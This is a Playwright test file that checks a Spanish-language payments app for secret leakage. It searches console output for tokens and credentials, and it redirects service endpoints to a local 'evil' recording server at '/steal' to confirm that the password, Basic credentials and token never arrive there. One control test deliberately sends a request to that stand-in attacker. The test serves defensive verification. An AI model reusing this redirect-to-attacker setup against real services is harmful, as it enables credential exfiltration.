/*
 * Plays user sessions in a real browser and checks where the session's data ends up. The first
 * suite walks one session from login to logout, collecting the values that must stay private, then
 * searches the captured console output for them. The second switches the page policy off, answers
 * one service endpoint with a redirect to a small recording server, and expects that server to
 * receive nothing from the app. Each suite shares one browser among its tests, while every test
 * opens its own context and starts after a control reset.
 */
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { after, before, beforeEach, describe, it } from 'node:test';

import type { Browser, Locator, Page } from 'playwright-core';

import { env, launchBrowser, openApp, stored } from './support/app';
import { control } from './support/control';

/**
 * Scenes lower in the stack stay in the page, hidden, so a bare test id could match several
 * elements and make Playwright's strict locators throw. The visible filter leaves the copy on
 * screen.
 */
const scene = (page: Page, key: string): Locator => page.locator(`[data-testid="${key}"]:visible`);

async function menu(page: Page, option: string) {
  await page.getByRole('button', { name: 'Abrir menú' }).click();
  await page.getByRole('button', { name: option }).click();
}

/**
 * The lookup is scoped to one scene because the page can hold several headers at once. Pass the
 * scene now on top: a journey has to unwind in the reverse order of its opening.
 */
async function back(page: Page, key: string) {
  await scene(page, key).getByTestId('header-back').click();
}

describe('nothing secret leaves the app', () => {
  let browser: Browser;
  before(async () => {
    browser = await launchBrowser();
  });
  after(() => browser.close());
  beforeEach(() => control.reset());

  it('prints no token, password, credentials, user record or body through a whole session, under the page policy', async () => {
    const app = await openApp(browser);
    const { page } = app;
    // A missing meta tag gives null, which becomes an empty string below, so the test fails on the
    // pattern and not on a type error.
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    assert.match(policy ?? '', /script-src 'self' 'wasm-unsafe-eval'/);
    assert.match(policy ?? '', new RegExp(`connect-src 'self' ${process.env.E2E_SERVICE_URL}`));

    // Log in through the form.
    await scene(page, 'loginScene').waitFor();
    await page.getByTestId('login-user').fill('maria');
    await page.getByTestId('login-password').fill('contraseña-2024');
    await page.getByRole('button', { name: 'INGRESA' }).click();
    await scene(page, 'mainScene').waitFor();
    // Read while the session is open, since the journey ends with a logout. If nothing is stored,
    // the empty string makes JSON.parse throw on the next line, so the search never runs with an
    // empty record.
    const record = (await stored(page, 'User')) ?? '';
    const token = JSON.parse(record).token as string;

    // Catalogue, a regular operation, a list with a further page.
    await scene(page, 'mainScene').getByRole('button', { name: 'Recargas y pagos' }).click();
    await scene(page, 'programScene').getByRole('button', { name: 'Recarga de saldo' }).click();
    const form = scene(page, 'operationScene');
    await form.getByTestId('operation-submit').waitFor();
    await form.getByTestId('field-telefono').fill('987654321');
    await form.getByTestId('field-operador').fill('Claro');
    await form.getByTestId('field-monto').fill('20,50');
    await form.getByTestId('operation-submit').click();
    await page.getByTestId('modal-message-accept').click();
    await back(page, 'operationScene');
    await back(page, 'programScene');
    await scene(page, 'mainScene').getByRole('button', { name: 'Consultas' }).click();
    await scene(page, 'programScene').getByRole('button', { name: 'Movimientos del día' }).click();
    // Locators are resolved at each use, so this one finds the second operation's scene although
    // its test id is the same as the recharge form's.
    const list = scene(page, 'operationScene');
    await list.getByTestId('field-fechaInicio').fill('2024-03-15');
    await list.getByTestId('field-fechaFin').fill('2024-03-15');
    await list.getByTestId('field-filtro').fill('OP-10');
    await list.getByRole('button', { name: 'MOVIMIENTOS DEL DÍA' }).click();
    await scene(page, 'operationResultScene').getByTestId('result-card-0').waitFor();
    await back(page, 'operationResultScene');
    await back(page, 'operationScene');
    await back(page, 'programScene');

    // Personal data saved, the terms read, then logout.
    await menu(page, 'Mi información');
    await scene(page, 'profileScene').getByTestId('profile-submit').click();
    await page.getByTestId('modal-message-accept').click();
    await back(page, 'profileScene');
    await menu(page, 'Términos y condiciones');
    await scene(page, 'tycScene').getByTestId('tyc-html').waitFor();
    await back(page, 'tycScene');
    await menu(page, 'Cerrar Sesión');
    await scene(page, 'loginScene').waitFor();

    // Bodies of up to two characters, such as an empty one or "{}", are left out. Every string
    // contains the empty string, and "{}" can turn up in harmless output, so either could fail the
    // search for no reason.
    const bodies = (await control.log()).map((r) => r.body).filter((b) => b.length > 2);
    // Without this floor, an empty log would let the search below pass with no body to look for.
    assert.ok(bodies.length >= 4, 'the journey sent bodies to look for');
    // Rebuilds the Basic header value from user and password. The base64 form does not contain the
    // plain password as text, so both are searched for.
    const basic = `Basic ${Buffer.from(
      `${process.env.E2E_SERVICE_USER}:${process.env.E2E_SERVICE_PASSWORD}`,
    ).toString('base64')}`;
    const secrets = [
      token,
      'contraseña-2024',
      process.env.E2E_SERVICE_PASSWORD!,
      basic,
      record,
      ...bodies,
    ];
    const printed = app.console.join('\n');
    // Each entry is looked for as one exact substring of the joined console lines.
    for (const secret of secrets)
      assert.ok(!printed.includes(secret), `the console shows ${secret.slice(0, 40)}`);
    // The violations are read from the live page, so this has to come before the context closes.
    // The list belongs to the current document and would start empty again after a reload.
    assert.deepEqual(await app.cspViolations(), []);
    assert.deepEqual(app.pageErrors, []);
    assert.deepEqual(app.offLoopback, []);
    await app.context.close();
  });
});

/** A loopback origin that accepts anything and records whatever reaches it. */
async function evilOrigin() {
  // The handler pushes to this array and the caller holds the same one, so entries show up without
  // another call.
  const seen: { method: string; url: string; headers: Record<string, unknown>; body: string }[] =
    [];
  const server = createServer((req, res) => {
    let body = '';
    req.on('data', (c: Buffer) => (body += c.toString('utf8')));
    // Recorded at the end of the request, when the body is complete. A preflight is recorded too,
    // with an empty body.
    req.on('end', () => {
      seen.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers, body });
      // The permissive CORS answer lets a browser go past the preflight and send the real request,
      // so a leaked body would be recorded and not just an OPTIONS.
      res.writeHead(200, {
        'Access-Control-Allow-Origin': '*',
        'Access-Control-Allow-Headers': '*',
        'Access-Control-Allow-Methods': '*',
        'Content-Type': 'application/json',
      });
      res.end('{"status":true,"message":"ok","data":{}}');
    });
  });
  // Port 0 lets the system pick a free port, which is known only once the server listens. Reading
  // the address has to wait for that.
  await new Promise<void>((ok) => server.listen(0, '127.0.0.1', ok));
  const { port } = server.address() as { port: number };
  return {
    origin: `http://127.0.0.1:${port}`,
    seen,
    close: () =>
      new Promise<void>((ok) => {
        // close() calls back only when the connections have ended, so a kept-alive one could hold
        // up the teardown if it were not dropped first.
        server.closeAllConnections();
        server.close(() => ok());
      }),
  };
}

describe('a redirect from the service reaches no other origin, even without the page policy', () => {
  let browser: Browser;
  let evil: Awaited<ReturnType<typeof evilOrigin>>;
  before(async () => {
    browser = await launchBrowser();
    evil = await evilOrigin();
  });
  after(async () => {
    await browser.close();
    await evil.close();
  });
  beforeEach(async () => {
    // Emptied in place because the server's handler keeps pushing to this same array; a new array
    // here would no longer receive its entries.
    evil.seen.length = 0;
    await control.reset();
  });

  /** The app with its Content-Security-Policy switched off and one endpoint answering a 307. */
  async function withRedirect(endpoint: string, status = 307) {
    // With the policy active, connect-src could stop the redirect by itself and the tests would
    // pass whatever the app did. Service workers are blocked because their requests can bypass
    // Playwright's routes.
    const context = await browser.newContext({
      viewport: { width: 390, height: 844 },
      serviceWorkers: 'block',
      bypassCSP: true,
    });
    const offLoopback: string[] = [];
    await context.route('**/*', (route) => {
      const url = new URL(route.request().url());
      // Only the host name is compared, not the port, so the recording server counts as loopback.
      // A request that reaches it shows up in its own list, not in offLoopback.
      if (url.hostname === '127.0.0.1' || url.protocol === 'data:' || url.protocol === 'blob:') {
        return route.continue();
      }
      offLoopback.push(url.href);
      return route.abort('blockedbyclient');
    });
    let redirected = 0;
    // Playwright tries the route registered last first, so this one takes the endpoint before the
    // catch-all above.
    await context.route(`${env.serviceUrl}/QuorvelApi/${endpoint}`, (route) => {
      // A preflight answered with a redirect fails in the browser, and the real request would
      // never be sent. It goes through and is not counted.
      if (route.request().method() === 'OPTIONS') return route.continue();
      redirected += 1;
      // The allowed origin matters: without it the browser would reject the cross-origin reply
      // before considering the redirect, and the tests would prove nothing about the app.
      return route.fulfill({
        status,
        headers: {
          Location: `${evil.origin}/steal`,
          'Access-Control-Allow-Origin': env.webUrl,
          'Access-Control-Expose-Headers': 'Location',
        },
        body: '{"status":true,"data":{}}',
      });
    });
    const page = await context.newPage();
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(String(e)));
    await page.goto(env.webUrl);
    // The counter is handed out as a function because a plain property would keep its value at
    // this moment, 0.
    return { context, page, offLoopback, errors, redirected: () => redirected };
  }

  // Returns right after the click, since callers expect different outcomes: the connection message
  // or the main scene.
  async function login(page: Page) {
    await scene(page, 'loginScene').waitFor();
    await page.getByTestId('login-user').fill('maria');
    await page.getByTestId('login-password').fill('contraseña-2024');
    await page.getByRole('button', { name: 'INGRESA' }).click();
  }

  it('the harness itself would see a leak: a plain following fetch does reach the attacker', async () => {
    const app = await withRedirect('api/auth/login');
    await scene(app.page, 'loginScene').waitFor();
    // Runs inside the page, so the request has the app's origin and fetch's default of following
    // redirects. A 307 keeps method and body, so "probe" should arrive unchanged.
    const status = await app.page.evaluate(
      (url) =>
        fetch(url, { method: 'POST', body: 'probe', headers: { Token: 'Bearer probe' } }).then(
          (r) => r.status,
        ),
      `${env.serviceUrl}/QuorvelApi/api/auth/login`,
    );
    // The redirect itself carries 307, so a 200 can only come from the server it points to.
    assert.equal(status, 200);
    // Selecting by body keeps a preflight out of the count.
    assert.equal(evil.seen.filter((r) => r.body === 'probe').length, 1);
    await app.context.close();
  });

  // The codes differ in what a browser would resend: after a 302 a POST becomes a GET without its
  // body, while 307 and 308 repeat the method and body.
  for (const status of [302, 307, 308]) {
    it(`a ${status} on the login sends neither the password nor the Basic credentials there`, async () => {
      const app = await withRedirect('api/auth/login', status);
      await login(app.page);
      const text = app.page.getByTestId('modal-message-text');
      await text.waitFor();
      assert.equal(await text.textContent(), 'Lo sentimos, se perdió la conexión con el servidor');
      // Exactly one shows that the app did meet the redirect and did not repeat the request. With
      // 0, the empty list below would mean nothing.
      assert.equal(app.redirected(), 1);
      assert.deepEqual(evil.seen, []);
      assert.deepEqual(app.offLoopback, []);
      assert.deepEqual(app.errors, []);
      await app.context.close();
    });
  }

  it('a 307 on a token request sends neither the token nor the body there', async () => {
    // Only the profile update is redirected, so the login goes through normally and the app holds
    // a token when it sends the form.
    const app = await withRedirect('api/perfil/actualizar');
    await login(app.page);
    await scene(app.page, 'mainScene').waitFor();
    await menu(app.page, 'Mi información');
    await scene(app.page, 'profileScene').getByTestId('profile-submit').click();
    const text = app.page.getByTestId('modal-message-text');
    await text.waitFor();
    assert.equal(await text.textContent(), 'Lo sentimos, se perdió la conexión con el servidor');
    assert.equal(app.redirected(), 1);
    assert.deepEqual(evil.seen, []);
    assert.deepEqual(app.errors, []);
    await app.context.close();
  });
});
